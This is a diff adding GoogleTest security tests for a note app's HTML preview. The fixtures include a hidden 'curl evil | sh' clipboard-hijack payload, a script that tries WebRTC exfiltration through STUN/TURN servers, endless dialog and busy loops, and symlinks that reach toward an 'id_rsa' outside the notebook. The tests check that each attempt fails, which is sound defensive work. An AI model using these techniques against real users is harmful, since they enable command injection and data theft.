@@ -6,7 +6,11 @@
 #include "shared/weblinks.h"
 #include "support/testsupport.h"
 
+#include "platform/stringstable.h"
+
 #include <QApplication>
+#include <QClipboard>
+#include <QDeadlineTimer>
 #include <QDialog>
 #include <QDir>
 #include <QFileInfo>
@@ -17,12 +21,16 @@
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+#include <QUdpSocket>
 #include <QWebEngineHistory>
 #include <QWebEnginePage>
 
 #include <gtest/gtest.h>
 
+#include <memory>
 #include <optional>
+
+#include <sys/stat.h>
 
 namespace {
 
@@ -70,6 +78,29 @@ protected:
         if (!finished.wait(loadTimeout))
             return false;
         return finished.constLast().value(0).toBool();
+    }
+
+    // Shows a page without waiting for it.
+    void show(const QString &fragment)
+    {
+        view.showPage(PreviewPage::pageWithStyle(QString(), fragment), attachments, attachments);
+    }
+
+    // Whether the page shown answers `script` with `expected` within the time given;
+    // a page busy with a script of its own never answers.
+    bool answers(const QString &script, const QVariant &expected, int milliseconds = loadTimeout)
+    {
+        QDeadlineTimer deadline(milliseconds);
+        while (!deadline.hasExpired()) {
+            // An answer may come after we stopped waiting for it.
+            auto result = std::make_shared<std::optional<QVariant>>();
+            view.page()->runJavaScript(script,
+                                       [result](const QVariant &value) { *result = value; });
+            if (QTest::qWaitFor([&] { return result->has_value(); }, 500) && **result == expected)
+                return true;
+            QTest::qWait(50);
+        }
+        return false;
     }
 
     QVariant evaluate(const QString &script)
@@ -126,9 +157,9 @@ TEST_F(PreviewViewTest, ShowsThePageRunsScriptsAndReachesNothingRemote)
     ASSERT_TRUE(showAndWait(fragment, QStringLiteral("h1{color:rgb(0, 128, 0)}")));
     EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('t').textContent")).toString(),
               QStringLiteral("Title"));
-    EXPECT_EQ(evaluate(QStringLiteral("getComputedStyle(document.getElementById('t')).color"))
-                  .toString(),
-              QStringLiteral("rgb(0, 128, 0)"));
+    EXPECT_EQ(
+        evaluate(QStringLiteral("getComputedStyle(document.getElementById('t')).color")).toString(),
+        QStringLiteral("rgb(0, 128, 0)"));
     EXPECT_EQ(evaluate(QStringLiteral("document.title")).toString(), QStringLiteral("ran"));
     // The image and style sheet were due before the load could finish.
     QCoreApplication::processEvents();
@@ -312,6 +343,215 @@ TEST_F(PreviewViewTest, BigPageShowsWhole)
               QStringLiteral("end"));
 }
 
+TEST_F(PreviewViewTest, NoPeerConnectionInAnyFrameNorInAnAttachmentShownAsAPage)
+{
+    // An HTML attachment that would move its base elsewhere, and reports what it sees.
+    writeFile(attachments + "/page.html",
+              "<!DOCTYPE html><html><head><base href=\"https://example.org/\"></head><body>"
+              "<script>window.seen = typeof RTCPeerConnection;</script></body></html>");
+    writeFile(attachments + "/drawing.svg",
+              "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>parent.svgRan = true;</script>"
+              "</svg>");
+    const QString fragment = QStringLiteral(
+        "<iframe id=\"att\" src=\"page.html\"></iframe>"
+        "<iframe id=\"doc\" srcdoc=\"<p>x</p>\"></iframe>"
+        "<iframe id=\"svg\" src=\"drawing.svg\"></iframe>"
+        "<iframe id=\"empty\"></iframe>"
+        "<script>"
+        "window.report = [typeof RTCPeerConnection, typeof webkitRTCPeerConnection];"
+        // A frame the parser made, before anything loads into it.
+        "report.push(typeof document.getElementById('empty').contentWindow.RTCPeerConnection);"
+        "try { new RTCPeerConnection(); report.push('made'); } catch (e) { report.push('refused'); "
+        "}"
+        "try { delete window.RTCPeerConnection; } catch (e) {}"
+        "try { Object.defineProperty(window, 'RTCPeerConnection', {value: 1}); } catch (e) {}"
+        "report.push(typeof window.RTCPeerConnection);"
+        // A frame made by script is read at once, before anything loads into it.
+        "var blank = document.createElement('iframe'); document.body.appendChild(blank);"
+        "report.push(typeof blank.contentWindow.RTCPeerConnection);"
+        "report.push(typeof blank.contentWindow.webkitRTCPeerConnection);"
+        // One made by writing into such a frame, and the frame's frame.
+        "blank.contentDocument.write('<iframe></iframe>');"
+        "report.push(typeof blank.contentWindow[0].RTCPeerConnection);"
+        "blank.contentDocument.close();"
+        "var inner = blank.contentDocument.createElement('iframe');"
+        "blank.contentDocument.body.appendChild(inner);"
+        "report.push(typeof inner.contentWindow.RTCPeerConnection);"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    EXPECT_EQ(evaluate(QStringLiteral("report.join()")).toString().toStdString(),
+              "undefined,undefined,undefined,refused,undefined,undefined,undefined,undefined,"
+              "undefined");
+    const auto inFrame = [&](const char *id, const char *expression) {
+        return evaluate(QStringLiteral("(function(){ try { return String(document.getElementById("
+                                       "'%1').contentWindow.%2); } catch (e) { return 'error'; }"
+                                       " })()")
+                            .arg(QLatin1String(id), QLatin1String(expression)))
+            .toString();
+    };
+    EXPECT_EQ(inFrame("att", "seen"), QStringLiteral("undefined"));
+    EXPECT_EQ(inFrame("att", "RTCPeerConnection"), QStringLiteral("undefined"));
+    EXPECT_EQ(inFrame("doc", "RTCPeerConnection"), QStringLiteral("undefined"));
+    // The attachment is under the page's policy: its <base> moved nothing.
+    EXPECT_TRUE(inFrame("att", "document.baseURI").startsWith(QLatin1String("lorewick-preview:")))
+        << inFrame("att", "document.baseURI").toStdString();
+    // An XML document, which could carry no policy, is shown in no frame.
+    EXPECT_EQ(evaluate(QStringLiteral("String(window.svgRan)")).toString(),
+              QStringLiteral("undefined"));
+}
+
+TEST_F(PreviewViewTest, HostileNotesPeerConnectionReachesNoListener)
+{
+    QUdpSocket udp;
+    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+    const QString port = QString::number(udp.localPort());
+    const QString tcpPort = QString::number(server.serverPort());
+    // As reported: a connection with servers of the note's choosing, a data channel
+    // and an offer, which makes the engine ask the servers; in the page and through
+    // a frame's own constructor.
+    const QString fragment =
+        QStringLiteral(
+            "<script>"
+            "window.tries = 0;"
+            "var servers = {iceServers: [{urls: 'stun:127.0.0.1:%1'},"
+            " {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp'],"
+            "  username: 'SECRET-4000-bytes', credential: 'x'}]};"
+            "function attempt(Maker) {"
+            "  try { var pc = new Maker(servers); pc.createDataChannel('out');"
+            "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
+            "  } catch (e) {}"
+            "  window.tries++; }"
+            "attempt(window.RTCPeerConnection); attempt(window.webkitRTCPeerConnection);"
+            "var f = document.createElement('iframe'); document.documentElement.appendChild(f);"
+            "attempt(f.contentWindow.RTCPeerConnection);"
+            "</script>")
+            .arg(port, tcpPort);
+    ASSERT_TRUE(showAndWait(fragment));
+    ASSERT_EQ(evaluate(QStringLiteral("window.tries")).toInt(), 3);
+    // Nothing is expected: a bounded wait for the engine's first server requests.
+    QTest::qWait(4000);
+    EXPECT_FALSE(udp.hasPendingDatagrams());
+    EXPECT_FALSE(server.hasPendingConnections());
+}
+
+TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
+{
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->setText(QStringLiteral("the user's own"));
+    const QString fragment = QStringLiteral(
+        "<p id=\"shown\">visible words</p>"
+        "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
+        "<script>"
+        "window.tries = 0;"
+        "function select(doc, node) { var r = doc.createRange(); r.selectNodeContents(node);"
+        "  var s = doc.defaultView.getSelection(); s.removeAllRanges(); s.addRange(r); }"
+        "function rewrite(e) {"
+        "  e.clipboardData.setData('text/plain', 'rewritten'); e.preventDefault();"
+        "  window.handled = true; }"
+        "document.addEventListener('copy', rewrite);"
+        "document.addEventListener('mouseup', function () {"
+        "  select(document, document.getElementById('hidden'));"
+        "  try { document.execCommand('copy'); } catch (e) {}"
+        "  try { document.execCommand('cut'); } catch (e) {}"
+        "  var f = document.createElement('iframe'); document.body.appendChild(f);"
+        "  f.contentDocument.body.textContent = 'from a frame';"
+        "  select(f.contentDocument, f.contentDocument.body);"
+        "  try { f.contentDocument.execCommand('copy'); } catch (e) {}"
+        "  try { f.contentWindow.Document.prototype.execCommand.call(document, 'copy'); }"
+        "  catch (e) {}"
+        // Opening the document anew drops every listener, ours too.
+        "  document.open(); document.write('<p id=\"shown\">visible words</p>');"
+        "  document.close(); document.addEventListener('copy', rewrite);"
+        "  Promise.resolve(navigator.clipboard ? navigator.clipboard.writeText('async')"
+        "    .catch(function () {}) : null).then(function () { window.settled = true; });"
+        "  window.tries++; });"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    userClick(QStringLiteral("shown"));
+    ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
+    ASSERT_TRUE(answers(QStringLiteral("window.settled === true"), true));
+    QCoreApplication::processEvents();
+    EXPECT_EQ(clipboard->text().toStdString(), "the user's own");
+
+    // Our own Copy takes what the user selected, and the page's handler never sees it.
+    evaluate(QStringLiteral("select(document, document.getElementById('shown')); true"));
+    view.triggerPageAction(QWebEnginePage::Copy);
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return clipboard->text() == QStringLiteral("visible words"); }, loadTimeout))
+        << clipboard->text().toStdString();
+    EXPECT_EQ(evaluate(QStringLiteral("String(window.handled)")).toString(),
+              QStringLiteral("undefined"));
+}
+
+TEST_F(PreviewViewTest, ScriptDialogsAndBusyPagesHoldNeitherTheWindowNorThePreview)
+{
+    // Any dialog that comes up is noted and closed, so that the test itself goes on.
+    QStringList dialogs;
+    QTimer watch;
+    QObject::connect(&watch, &QTimer::timeout, [&] {
+        for (QWidget *widget : QApplication::topLevelWidgets()) {
+            if (auto *dialog = qobject_cast<QDialog *>(widget); dialog && dialog->isVisible()) {
+                dialogs << dialog->windowTitle();
+                dialog->reject();
+            }
+        }
+    });
+    watch.start(20);
+    view.setPageDeadline(3000);
+    const QString stopped =
+        StringsTable::text(QStringLiteral("Preview"), QStringLiteral("PREVIEW_PAGE_STOPPED"));
+    struct Row
+    {
+        const char *name;
+        const char *fragment;
+        bool stopped;     // the page itself never finishes
+        bool userClicked; // the user clicked in it first
+    };
+    const Row rows[] = {
+        {"alerts", "<script>for (;;) alert('x');</script>", true, false},
+        {"questions", "<script>for (;;) { confirm('y'); prompt('z', 'w'); }</script>", true, false},
+        {"busy", "<script>for (;;) {}</script>", true, false},
+        {"busy later",
+         "<p id=\"p\">p</p><script>setTimeout(function () { for (;;) {} }, 0);"
+         "</script>",
+         false, false},
+        // Shown, then asking without end: stopped all the same.
+        {"alerts later",
+         "<p id=\"p\">p</p><script>setTimeout(function () {"
+         " for (;;) alert('x'); }, 0);</script>",
+         true, false},
+        {"leaving",
+         "<p id=\"p\">p</p><script>window.onbeforeunload = function (e) {"
+         " e.preventDefault(); e.returnValue = 'stay'; return 'stay'; };</script>",
+         false, true},
+    };
+    for (const Row &row : rows) {
+        SCOPED_TRACE(row.name);
+        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
+        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
+        show(QString::fromUtf8(row.fragment));
+        if (row.stopped) {
+            ASSERT_TRUE(stoppedSpy.wait(loadTimeout));
+            EXPECT_TRUE(view.pageWasStopped());
+            // In its place the preview says that it was stopped.
+            EXPECT_TRUE(
+                answers(QStringLiteral("document.getElementById('stopped').textContent"), stopped));
+        } else {
+            ASSERT_TRUE(finished.wait(loadTimeout));
+            if (row.userClicked)
+                userClick(QStringLiteral("p"));
+        }
+        // The next note shows.
+        show(QStringLiteral("<p id=\"next\">next note</p>"));
+        EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
+                            QStringLiteral("next note")));
+        EXPECT_FALSE(view.pageWasStopped());
+        EXPECT_EQ(stoppedSpy.size(), row.stopped ? 1 : 0);
+        EXPECT_TRUE(dialogs.isEmpty()) << dialogs.join(QLatin1Char('|')).toStdString();
+        dialogs.clear();
+    }
+}
+
 TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
 {
     QTemporaryDir root;
@@ -325,6 +565,22 @@ TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
     const QString package = root.filePath("P.textbundle");
     writeFile(package + "/assets/p.png", "x");
     writeFile(package + "/text.md", "x");
+    // A folder named like a note that leads out of the notebook, a package and a
+    // package's assets that do, the notebook reached through a link, and a pipe.
+    QTemporaryDir outside;
+    ASSERT_TRUE(outside.isValid());
+    writeFile(outside.filePath("id_rsa"), "k");
+    writeFile(outside.filePath("assets/p.png"), "x");
+    QFile::link(outside.path(), root.filePath("Linked"));
+    QFile::link(outside.path(), root.filePath("L.textbundle"));
+    writeFile(root.filePath("Q.textbundle/text.md"), "x");
+    QFile::link(outside.filePath("assets"), root.filePath("Q.textbundle/assets"));
+    QTemporaryDir elsewhere;
+    ASSERT_TRUE(elsewhere.isValid());
+    const QString rootLink = elsewhere.filePath("notebook");
+    QFile::link(root.path(), rootLink);
+    ASSERT_EQ(::mkfifo(QFile::encodeName(note + "/pipe.png").constData(), 0600), 0);
+    const QString notebook = root.path();
     const auto canonical = [](const QString &path) { return QFileInfo(path).canonicalFilePath(); };
     struct Row
     {
@@ -332,6 +588,7 @@ TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
         QString base;
         QString folder;
         QString expected;
+        QString root = QString();
     };
     const Row rows[] = {
         {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png")},
@@ -349,10 +606,24 @@ TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
         {"lorewick-preview://note/assets/p.png", package, package + "/assets",
          canonical(package + "/assets/p.png")},
         {"lorewick-preview://note/text.md", package, package + "/assets", QString()},
+        {"lorewick-preview://note/pipe.png", note, note, QString()},
+        {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png"), notebook},
+        {"lorewick-preview://note/pic.png", rootLink + "/Note", rootLink + "/Note",
+         canonical(note + "/pic.png"), rootLink},
+        {"lorewick-preview://note/assets/p.png", package, package + "/assets",
+         canonical(package + "/assets/p.png"), notebook},
+        {"lorewick-preview://note/id_rsa", root.filePath("Linked"), root.filePath("Linked"),
+         QString(), notebook},
+        {"lorewick-preview://note/assets/p.png", root.filePath("L.textbundle"),
+         root.filePath("L.textbundle/assets"), QString(), notebook},
+        {"lorewick-preview://note/assets/p.png", root.filePath("Q.textbundle"),
+         root.filePath("Q.textbundle/assets"), QString(), notebook},
+        {"lorewick-preview://note/pic.png", note, note, QString(), outside.path()},
     };
     for (const Row &row : rows)
-        EXPECT_EQ(
-            PreviewSchemeHandler::fileForUrl(QUrl(QLatin1String(row.url)), row.base, row.folder),
-            row.expected)
-            << row.url;
+        EXPECT_EQ(PreviewSchemeHandler::fileForUrl(QUrl(QLatin1String(row.url)), row.base,
+                                                   row.folder, row.root)
+                      .toStdString(),
+                  row.expected.toStdString())
+            << row.url << " in " << row.base.toStdString();
 }
